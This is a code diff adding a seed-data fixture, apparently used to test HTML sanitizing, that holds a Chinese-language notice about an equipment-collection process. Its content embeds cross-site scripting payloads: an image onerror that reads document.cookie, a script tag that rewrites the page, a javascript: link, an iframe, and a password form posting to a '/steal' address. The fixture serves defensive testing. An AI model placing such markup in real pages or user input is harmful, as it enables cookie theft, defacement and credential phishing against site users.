@@ -26,6 +26,26 @@ export const notices = [
   },
 ];
 
+/**
+ * A notice as an operator's editor might paste it: a picture by its stored path, a web link, and
+ * markup that must never run (script, event attribute, script link, frame, form). Stored
+ * cleaned, like every article; the app cleans it again before it shows it.
+ */
+export const hostileNotice = {
+  title: '新版机具领用流程说明',
+  sub_title: '附操作图示',
+  content: [
+    '<p>领用流程已升级，请参照下图操作：</p>',
+    '<p><img src="/static/quillo/img/banner/banner1.png" alt="领用流程" onerror="alert(document.cookie)"></p>',
+    '<script>document.body.innerHTML = "hacked"</script>',
+    '<p>详细说明请见<a href="https://www.example.com/quillo/guide">领用指南</a>。</p>',
+    '<p><a href="javascript:alert(1)" onclick="alert(2)">点此领取补贴</a></p>',
+    '<iframe src="https://www.example.com/"></iframe>',
+    '<form action="https://www.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>',
+    '<p style="color:#e33">如有疑问请联系客服。</p>',
+  ].join(''),
+};
+
 export const privacyPolicy = {
   title: '隐私政策',
   content: [
